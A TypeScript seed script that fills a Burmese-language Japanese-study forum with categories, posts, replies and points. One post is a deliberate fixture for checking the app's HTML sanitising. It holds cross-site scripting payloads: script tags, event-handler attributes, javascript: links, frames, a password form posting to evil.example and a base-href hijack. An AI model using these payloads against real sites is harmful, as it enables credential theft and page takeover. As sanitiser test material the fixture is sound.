/*
 * Fills the forum: avatars for two existing users, the categories, then posts, replies and points.
 * Posts and replies are declared with readable keys instead of ids; as each row is inserted, its
 * new row id is kept in a map under that key, and later rows look their parent up there. The order
 * therefore matters: posts before replies, and both before their points. Users 1 to 4 are referred
 * to by number and must already exist, because nothing here creates them.
 */
import type { Db } from '../index';

/** Category 3 is where a lesson's ask dialog files its questions to the teacher. */
export const ASK_CATEGORY_ID = 3;

/**
 * Ids are written out rather than left to the database, because the posts name their category by
 * number.
 */
const CATEGORIES = [
  [1, 'ဂျပန်စာ သဒ္ဒါ'],
  [2, 'ခန်းဂျီး နှင့် ဝေါဟာရ'],
  [ASK_CATEGORY_ID, 'ဆရာ့ကိုမေးရန်'],
  [4, 'JLPT စာမေးပွဲ'],
  [5, 'ဂျပန်မှာ အလုပ်နှင့် နေထိုင်မှု'],
] as const;

/**
 * A post whose description carries every kind of active content a stranger might paste (scripts,
 * handlers, javascript: links, frames, styles, plug-ins, forms, a refresh), among plain
 * formatting, so the screens' sanitising can be seen to work on stored user text.
 */
export const HOSTILE_TITLE = 'စာကြည့်တိုက် link မျှဝေပါတယ်';
/**
 * The pieces are joined without separators into one stored HTML string. Several of them set
 * window.hacked when they run, and the srcdoc frame sets the same flag on its parent page, so that
 * flag shows whether a script got through. The opening paragraph and the closing list hold plain
 * formatting only, for comparison.
 */
const HOSTILE_DESCRIPTION = [
  '<p>ဒီမှာ <b>ကြည့်ပါ</b> — <i>N5 စာအုပ်များ</i></p>',
  '<script>window.hacked = 1; alert("xss")</script>',
  '<img src="x" onerror="window.hacked = 1; alert(\'xss\')">',
  '<a href="javascript:window.hacked = 1; alert(\'xss\')">နှိပ်ပါ</a>',
  '<a href="https://zev.example/library" onclick="window.hacked = 1">စာကြည့်တိုက်</a>',
  '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.hacked = 1</script>"></iframe>',
  '<style>body { display: none }</style><p style="position:fixed;inset:0;background:red">အနီရောင်</p>',
  '<svg onload="window.hacked = 1"><circle r="5"></circle></svg>',
  '<details open ontoggle="window.hacked = 1"><summary>ဖွင့်ပါ</summary>ok</details>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/"><input name="password"><button>ok</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">',
  '<ul><li>ひらがな</li><li>カタカナ</li></ul>',
].join('');

/**
 * A post and a reply typed in Zawgyi, as many Burmese phones still do; the app shows them in
 * Unicode. Their Unicode readings: "မင်္ဂလာပါ ဆရာ၊ 「〜ながら」 ဘယ်လိုသုံးရမလဲ", "…ကျေးဇူးတင်ပါတယ်…",
 * "…အခု နားလည်ပါပြီ…".
 */
export const ZAWGYI_TITLE = 'မဂၤလာပါ ဆရာ၊ 「〜ながら」 ဘယ္လိုသံုးရမလဲ';
/**
 * Zawgyi uses the Burmese code points in its own way, so this looks misspelt in a Unicode font.
 * Correcting it would remove the case it stands for. The Japanese inside the brackets is ordinary
 * Unicode, so one string holds both.
 */
const ZAWGYI_DESCRIPTION =
  '<p>ေက်းဇူးတင္ပါတယ္။ 「音楽を聞きながら勉強します」 ဆိုတာ သီခ်င္းနားေထာင္ရင္း စာက်က္တာ ဟုတ္ပါသလား။</p>';
const ZAWGYI_REPLY = '<p>ဟုတ္ပါတယ္။ အခု နားလည္ပါၿပီ။ ႀကိယာ ます形 ကို ျဖဳတ္ၿပီး「ながら」ထၫ့္ပါ။</p>';

/** Authors with a picture beside those without: the screens show both kinds of avatar. */
const PHOTOS: [user: number, photo: string][] = [
  [2, 'media/demo/avatars/su-su-hlaing.svg'],
  [4, 'media/demo/avatars/yamada.svg'],
];

interface SeedPost {
  /**
   * Lets replies and points name the post while seeding; it is not stored. It must be unique,
   * since a second post with the same key would replace the first one's id in the map.
   */
  key: string;
  user: number;
  category: number;
  /**
   * Age in hours when the seed runs. It has to fall from one entry to the next for ids to follow
   * time: 2160 for 'welcome', 2 for 'wa-ga'.
   */
  hoursAgo: number;
  views: number;
  /**
   * Left out means a normal post, stored as 0. The posts that set it are the same ones that use
   * ASK_CATEGORY_ID, so a new question to the teacher needs both.
   */
  ask?: boolean;
  title: string;
  description: string;
}

// Oldest first, so ids grow with time like posts written one after another. There are enough for
// three pages of the forum list, the last one short.
const POSTS: SeedPost[] = [
  { key: 'welcome', user: 4, category: 4, hoursAgo: 2160, views: 120, title: 'ZEV Forum မှ ကြိုဆိုပါတယ် — ようこそ', description: '<p>မေးချင်တာကို <b>ခေါင်းစဉ်</b> နဲ့ <b>အသေးစိတ်</b> ရေးပြီး မေးပါ။ ဆရာတွေနဲ့ စာတော်သူတွေ ဖြေပေးပါလိမ့်မယ်။</p>' },
  { key: 'numbers', user: 3, category: 2, hoursAgo: 2000, views: 14, title: 'ဂျပန် ဂဏန်း 一・二・三 ဖတ်နည်း', description: '<p>「いち」「に」「さん」 ... 「四」ကို「し」လား「よん」လား ဘယ်ဟာ ဖတ်ရမလဲ။</p>' },
  { key: 'dictionary', user: 2, category: 2, hoursAgo: 1800, views: 36, title: 'ဖုန်းထဲမှာ သုံးလို့ကောင်းတဲ့ အဘိဓာန် app', description: '<p>ခန်းဂျီး ကို လက်နဲ့ ရေးပြီး ရှာလို့ရတဲ့ app တွေ သုံးကြည့်ပါ။ ဖတ်ပုံ ကို ひらがな နဲ့ ပြပေးပါတယ်။</p>' },
  { key: 'keigo', user: 4, category: 1, hoursAgo: 1500, views: 64, title: '敬語 — ယဉ်ကျေးစွာ ပြောနည်း အခြေခံ', description: '<p>「します」→「いたします」、「言います」→「申します」。 အလုပ်အင်တာဗျူး မှာ အသုံးဝင်ပါတယ်။</p>' },
  { key: 'particles', user: 1, category: 1, hoursAgo: 1300, views: 22, title: '「に」と「へ」 ဘယ်လို ကွာလဲ', description: '<p>「学校に行きます」နဲ့「学校へ行きます」 အဓိပ္ပာယ် တူပါသလား။</p>' },
  { key: 'zawgyi', user: 3, category: 1, hoursAgo: 1100, views: 17, title: ZAWGYI_TITLE, description: ZAWGYI_DESCRIPTION },
  { key: 'exam-day', user: 2, category: 4, hoursAgo: 1000, views: 48, title: 'JLPT စာမေးပွဲနေ့ ယူသွားရမယ့် ပစ္စည်းများ', description: '<p>ဝင်ခွင့်လက်မှတ်၊ မှတ်ပုံတင်၊ ခဲတံ ၂ ချောင်း၊ ခဲဖျက်။ နာရီ ကို မမေ့ပါနဲ့။</p>' },
  { key: 'visa', user: 3, category: 5, hoursAgo: 900, views: 29, title: 'ဂျပန် အလုပ်ဗီဇာ အတွက် ဘာတွေ ပြင်ရမလဲ', description: '<p>特定技能 ဗီဇာ အတွက် JLPT N4 နဲ့ ကျွမ်းကျင်မှု စာမေးပွဲ လိုတယ်လို့ ကြားပါတယ်။</p>' },
  { key: 'counting', user: 1, category: 2, hoursAgo: 800, views: 10, title: '「〜つ」「〜個」「〜枚」 ရေတွက်နည်း', description: '<p>စာရွက်ကို「枚」၊ ပန်းသီးကို「個」 ... ဘယ်လို မှတ်ရမလဲ။</p>' },
  { key: 'food', user: 2, category: 5, hoursAgo: 720, views: 41, title: 'ဂျပန်အစားအစာ အမည်များ 寿司・ラーメン・天ぷら', description: '<p>စားသောက်ဆိုင်မှာ မှာလို့ရအောင် အစားအစာ အမည်တွေ စုထားပါတယ်။ 「すしをください」 = ဆူရှီ ပေးပါ။</p>' },
  { key: 'kana', user: 3, category: 2, hoursAgo: 480, views: 25, title: 'ひらがな နဲ့ カタカナ အရင်ဆုံး ဘာသင်ရမလဲ', description: '<p>အခုမှ စသင်မှာပါ။ ひらがな ကို အရင်သင်သင့်လား။</p>' },
  { key: 'desu', user: 1, category: ASK_CATEGORY_ID, hoursAgo: 336, views: 33, ask: true, title: '「です」နဲ့「だ」 ဘယ်ဟာသုံးရမလဲ', description: '<p>သူငယ်ချင်းနဲ့ ပြောရင်「だ」သုံးရမလား။ ဆရာနဲ့ ပြောရင်ကော။</p>' },
  { key: 'teiru', user: 2, category: 1, hoursAgo: 240, views: 19, title: '「〜ています」 ဘယ်အချိန်သုံးလဲ', description: '<p>「今、勉強しています」 = အခု စာကျက်နေပါတယ်။ လုပ်နေဆဲ အလုပ်အတွက် သုံးပါတယ်။</p>' },
  { key: 'exam-eve', user: 4, category: 4, hoursAgo: 192, views: 88, title: '試験の前の日 — စာမေးပွဲမတိုင်ခင်နေ့ လုပ်သင့်တာတွေ', description: '<p>စောစော အိပ်ပါ။ ဝင်ခွင့်လက်မှတ် နဲ့ ခဲတံ ကို အရင်ပြင်ထားပါ။ がんばってください！</p>' },
  { key: 'bus', user: 1, category: 5, hoursAgo: 144, views: 12, title: 'ဂျပန်မှာ ဘတ်စ်ကား စီးနည်း', description: '<p>နောက်ပေါက်က တက်ပြီး ရှေ့ပေါက်က ဆင်းရတယ်လို့ ကြားပါတယ်။ 「次、止まります」 ခလုတ်ကို နှိပ်ရပါတယ်။</p>' },
  { key: 'listening', user: 2, category: 4, hoursAgo: 120, views: 27, title: 'JLPT N4 聴解 အတွက် အကြံပြုချက်', description: '<p>နေ့တိုင်း မိနစ် ၂၀ လောက် ဂျပန် podcast နားထောင်ပါ။ မေးခွန်းကို အရင်ဖတ်ထားပါ။</p>' },
  { key: 'hostile', user: 3, category: 1, hoursAgo: 96, views: 7, title: HOSTILE_TITLE, description: HOSTILE_DESCRIPTION },
  { key: 'sei', user: 1, category: 2, hoursAgo: 72, views: 15, title: '「生」ခန်းဂျီး ဖတ်နည်း အများကြီးရှိတာ ဘာကြောင့်လဲ', description: '<p>「先生」「学生」「生まれる」「生きる」 ... ဖတ်ပုံတွေ မတူကြဘူး။</p>' },
  { key: 'giving', user: 2, category: ASK_CATEGORY_ID, hoursAgo: 48, views: 30, ask: true, title: '「あげる」「くれる」「もらう」 ကွာခြားချက်', description: '<p>ဘယ်သူက ဘယ်သူ့ကို ပေးတာလဲ ဆိုတာ ရှုပ်နေပါတယ်။ ဥပမာ ပြပေးပါ။</p>' },
  { key: 'tai', user: 4, category: 1, hoursAgo: 36, views: 52, title: '「〜たい」の使い方 — လိုချင်တာကို ပြောနည်း', description: '<p>「水が飲みたいです」 = ရေ သောက်ချင်ပါတယ်။ ကြိယာ ます形 ကို ဖြုတ်ပြီး「たい」ထည့်ပါ။</p>' },
  { key: 'work', user: 3, category: 5, hoursAgo: 26, views: 21, title: 'ဂျပန်မှာ အလုပ်လုပ်ဖို့ N4 လုံလောက်လား', description: '<p>စက်ရုံအလုပ်အတွက် N4 နဲ့ လျှောက်လို့ရလား သိချင်ပါတယ်။</p>' },
  { key: 'n5-time', user: 1, category: 4, hoursAgo: 20, views: 18, title: 'N5 စာမေးပွဲ အတွက် ဘယ်လောက်ကြာကြာ လေ့ကျင့်ရမလဲ', description: '<p>နေ့တိုင်း တစ်နာရီ စာကျက်ရင် ဘယ်နှစ်လ ကြာမလဲ။</p>' },
  { key: 'kanji-tip', user: 2, category: 2, hoursAgo: 9, views: 23, title: 'ခန်းဂျီး မှတ်နည်း မျှဝေပါမယ်', description: '<p>နေ့တိုင်း ခန်းဂျီး ၅ လုံးကို ကတ်ပြားနဲ့ ရေးပြီး မှတ်ပါတယ်။ 例：「日」「月」「火」「水」「木」</p>' },
  { key: 'te-form', user: 1, category: ASK_CATEGORY_ID, hoursAgo: 5, views: 11, ask: true, title: 'て形 ပြောင်းနည်း မေးချင်ပါတယ်', description: '<p>「書く」ကို「書いて」လို့ ဘာကြောင့် ပြောင်းတာလဲ။ 「行く」ကတော့「行って」ဖြစ်နေလို့ ရှုပ်နေပါတယ်။</p>' },
  { key: 'wa-ga', user: 2, category: 1, hoursAgo: 2, views: 9, title: '「は」နဲ့「が」ဘယ်လိုကွာလဲ', description: '<p>「私は学生です」နဲ့「私が学生です」 ဘယ်လိုကွာခြားလဲ ရှင်းပြပေးပါ။</p>' },
];

interface SeedReply {
  key: string;
  /**
   * Key of an entry in POSTS, not a title or an id.
   */
  post: string;
  user: number;
  /**
   * Must be smaller than the age of its post, or the reply would be dated before the question:
   * 'wa-ga' is 2 hours old and its reply 1.
   */
  hoursAgo: number;
  comment: string;
}

/**
 * Unlike the posts, these are not sorted by age: 'particles-1' (1290 hours) comes before
 * 'numbers-1' (1990 hours), so reply ids do not follow time overall. Within one post they do, as
 * the replies to 'te-form' at 4 and 3 hours show.
 */
const REPLIES: SeedReply[] = [
  { key: 'particles-1', post: 'particles', user: 4, hoursAgo: 1290, comment: '<p>「に」က ရောက်မယ့်နေရာ၊「へ」က သွားမယ့် ဦးတည်ရာ ကို ပြတယ်။ နေ့စဉ်စကားမှာ နှစ်ခုလုံး သုံးလို့ရပါတယ်။</p>' },
  { key: 'numbers-1', post: 'numbers', user: 2, hoursAgo: 1990, comment: '<p>「四」ကို များသောအားဖြင့်「よん」လို့ ဖတ်ပါတယ်။「四月」ကတော့「しがつ」ပါ။</p>' },
  { key: 'zawgyi-1', post: 'zawgyi', user: 2, hoursAgo: 1090, comment: ZAWGYI_REPLY },
  { key: 'desu-1', post: 'desu', user: 4, hoursAgo: 330, comment: '<p>သူငယ်ချင်းနဲ့ဆိုရင်「だ」၊ ဆရာ သို့ မသိသူနဲ့ဆိုရင်「です」 သုံးပါ။</p>' },
  { key: 'giving-1', post: 'giving', user: 4, hoursAgo: 40, comment: '<p>「あげる」= ကျွန်တော်က တခြားသူကို ပေးတယ်။ 「くれる」= တခြားသူက ကျွန်တော့်ကို ပေးတယ်။ 「もらう」= ကျွန်တော်က လက်ခံရတယ်။</p>' },
  { key: 'kanji-tip-1', post: 'kanji-tip', user: 1, hoursAgo: 8, comment: '<p>ကောင်းလိုက်တာ။ ကျွန်တော်လည်း စမ်းကြည့်မယ်။ ありがとう！</p>' },
  { key: 'te-form-1', post: 'te-form', user: 4, hoursAgo: 4, comment: '<p>「く」で終わる ကြိယာ →「いて」။ 「行く」တစ်ခုတည်းက ခြွင်းချက်ပါ →「行って」။</p>' },
  { key: 'te-form-2', post: 'te-form', user: 2, hoursAgo: 3, comment: '<p>ကျွန်မလည်း ဒီအချက်ကို မှားဖူးတယ်။ သီချင်းလို ဆိုပြီး မှတ်ပါ။</p>' },
  { key: 'wa-ga-1', post: 'wa-ga', user: 4, hoursAgo: 1, comment: '<p>「は」က ခေါင်းစဉ်ကို ပြတယ်၊「が」က အသစ်ပြောတဲ့ ကတ္တားကို ပြတယ်။ 「誰が学生ですか。」「私が学生です。」</p>' },
];

/**
 * Points that give the screens both star colours for Aung Aung (user 1): a yellow star on
 * 'kanji-tip' and on Yamada's reply to 'wa-ga', grey ones elsewhere, and a reply ('te-form-1')
 * whose points all come from other users.
 */
const POST_POINTS: [string, number][] = [
  ['welcome', 1],
  ['welcome', 2],
  ['welcome', 3],
  ['keigo', 2],
  ['wa-ga', 3],
  ['wa-ga', 4],
  ['kanji-tip', 1],
  ['kanji-tip', 4],
  ['tai', 2],
  ['exam-eve', 1],
  ['exam-eve', 2],
  ['exam-eve', 3],
];
/**
 * Each pair is a reply key and the user who gives the point. No pair occurs twice and no author
 * gives a point to their own reply; the same holds for the post points above.
 */
const REPLY_POINTS: [string, number][] = [
  ['particles-1', 1],
  ['numbers-1', 3],
  ['wa-ga-1', 1],
  ['te-form-1', 2],
  ['te-form-1', 3],
  ['giving-1', 2],
];

/**
 * Gives a UTC time in ISO format counted back from now: 2 hours are 7,200,000 milliseconds.
 * Reading the clock instead of storing fixed dates keeps the forum equally fresh whenever the
 * database is seeded.
 */
const hoursAgo = (hours: number) => new Date(Date.now() - hours * 3600_000).toISOString();

/**
 * Expects tables that do not hold these rows yet: the inserts handle no conflicts, and a second
 * run would insert category ids 1 to 5 again.
 */
export function seedDiscussion(db: Db): void {
  const photo = db.prepare('UPDATE users SET photo = ? WHERE id = ?');
  // An UPDATE that matches no user changes nothing and raises no error, so a missing user would go
  // unnoticed here.
  for (const [user, path] of PHOTOS) photo.run(path, user);

  const category = db.prepare('INSERT INTO discuss_categories (id, title) VALUES (?, ?)');
  for (const [id, title] of CATEGORIES) category.run(id, title);

  // The id is left out so that the database assigns it, which is why the loop must keep the order
  // of POSTS.
  const insertPost = db.prepare(
    `INSERT INTO discusses (user_id, category_id, discuss_title, description, ask, total_views, created_at, updated_at)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  const postIds = new Map<string, number | bigint>();
  for (const p of POSTS) {
    // Computed once for both columns, so created_at and updated_at are equal; two separate calls
    // could differ by a millisecond.
    const at = hoursAgo(p.hoursAgo);
    // For 'desu' the row gets user 1, category 3, ask 1 and 33 views, and its new id is kept under
    // 'desu'.
    postIds.set(p.key, insertPost.run(p.user, p.category, p.title, p.description, p.ask ? 1 : 0, p.views, at, at).lastInsertRowid);
  }

  const insertReply = db.prepare(
    'INSERT INTO discuss_replies (discuss_id, user_id, comment, created_at, updated_at) VALUES (?, ?, ?, ?, ?)',
  );
  const replyIds = new Map<string, number | bigint>();
  for (const r of REPLIES) {
    const at = hoursAgo(r.hoursAgo);
    // The compiler does not catch a misspelt post key: get would return undefined and the reply
    // would have no post to belong to.
    replyIds.set(r.key, insertReply.run(postIds.get(r.post), r.user, r.comment, at, at).lastInsertRowid);
  }

  const postPoint = db.prepare('INSERT INTO discuss_points (discuss_id, user_id) VALUES (?, ?)');
  // No total is written here; 'welcome' simply gets three rows, from users 1, 2 and 3.
  for (const [post, user] of POST_POINTS) postPoint.run(postIds.get(post), user);
  const replyPoint = db.prepare('INSERT INTO discuss_reply_points (reply_id, user_id) VALUES (?, ?)');
  // Reads replyIds, not postIds: the two tables number their rows separately, so an id from the
  // wrong map could quietly point at an unrelated reply.
  for (const [reply, user] of REPLY_POINTS) replyPoint.run(replyIds.get(reply), user);
}
